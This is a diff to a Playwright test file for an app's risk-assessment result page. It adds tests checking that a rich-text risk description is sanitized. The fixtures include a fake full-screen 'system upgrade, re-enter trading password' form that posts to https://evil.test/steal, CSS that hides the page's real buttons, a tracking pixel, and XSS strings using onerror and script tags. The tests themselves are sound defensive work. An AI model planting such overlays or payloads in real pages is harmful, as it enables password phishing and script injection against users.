@@ -35,6 +35,14 @@ async function openFromQuestionnaire(page: Page, mobile = '13900000004'): Promis
   await submitQuestionnaire(page);
 }
 
+/** A description that dresses up as the app: a full-screen form asking for the password, a sheet hiding buttons. */
+const HOSTILE_DESCRIPTION =
+  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:999999;background:#fff">' +
+  '<p>系统升级，请重新输入交易密码</p><form action="https://evil.test/steal"><input type="password" name="pwd" id="nextBtn"></form>' +
+  '</div><style>button,.main_btn,.link_btn{display:none!important}</style>' +
+  '<p class="rr_desc">稳健型：您可以承受一定的投资风险。</p><a href="https://evil.test/">查看详情</a>' +
+  '<img src="https://evil.test/track.gif">';
+
 const RISK_PROTOCOL = protocolByNo('1')!;
 const SECOND = protocolByNo('3')!;
 const contentRow = (p: typeof RISK_PROTOCOL) => ({
@@ -267,7 +275,8 @@ test.describe('entered otherwise', () => {
     }
   });
 
-  test('markup in the description is cleaned', async ({ page }) => {
+  /** The risk description the questionnaire's answer (501540) brings. */
+  async function describedAs(page: Page, riskdesc: string): Promise<void> {
     await scenario(page, {
       answers: {
         '501540': {
@@ -276,8 +285,7 @@ test.describe('entered otherwise', () => {
             results: [
               {
                 remark: '稳健型',
-                riskdesc:
-                  '<p><strong>稳健型</strong></p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>',
+                riskdesc,
                 total_score: '30',
                 investment_products: '债券',
                 investment_term: '1-3年',
@@ -288,11 +296,46 @@ test.describe('entered otherwise', () => {
         },
       },
     });
+  }
+
+  test('markup in the description is cleaned', async ({ page }) => {
+    await describedAs(
+      page,
+      '<p><strong>稳健型</strong></p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>',
+    );
     await openFromQuestionnaire(page);
     await expect(page.locator(`${ROOT} #riskLevel strong`)).toHaveText('稳健型');
     await expect(page.locator(`${ROOT} #riskLevel script`)).toHaveCount(0);
     await expect(page.locator(`${ROOT} #riskLevel [onerror]`)).toHaveCount(0);
     await expect(page.locator(`${ROOT} #riskLevel`)).not.toContainText('稳健型稳健型');
     expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
+  });
+
+  test('a description with an overlay, a password box and a style shows its text only', async ({ page }) => {
+    await describedAs(page, HOSTILE_DESCRIPTION);
+    await openFromQuestionnaire(page);
+
+    const box = page.locator(`${ROOT} #riskLevel`);
+    await expect(box).toContainText('系统升级，请重新输入交易密码');
+    await expect(box).toContainText('稳健型：您可以承受一定的投资风险。');
+    await expect(box).toContainText('查看详情');
+    await expect(box.locator('style, [style], form, input, a, img, [id], [name]')).toHaveCount(0);
+    await expect(box.locator('.rr_desc')).toHaveCount(1);
+    const sheets = await page.locator('style').evaluateAll((list) => list.map((sheet) => sheet.textContent ?? ''));
+    expect(sheets.filter((sheet) => sheet.includes('.main_btn,.link_btn'))).toEqual([]);
+
+    // The page's own buttons are there and take the tap: nothing lies over them.
+    await expect(page.locator('#loom_tapShield')).toHaveCount(0);
+    for (const id of ['nextBtn', 'retestBtn']) {
+      const button = page.locator(`${ROOT} #${id}`);
+      await expect(button).toBeVisible();
+      const hit = await button.evaluate((element) => {
+        element.scrollIntoView({ block: 'center' });
+        const { left, top, width, height } = element.getBoundingClientRect();
+        return element.contains(document.elementFromPoint(left + width / 2, top + height / 2));
+      });
+      expect(hit, id).toBe(true);
+    }
+    await page.screenshot({ path: `${SHOTS}/riskAssessmentResult-hostile.png`, fullPage: true });
   });
 });
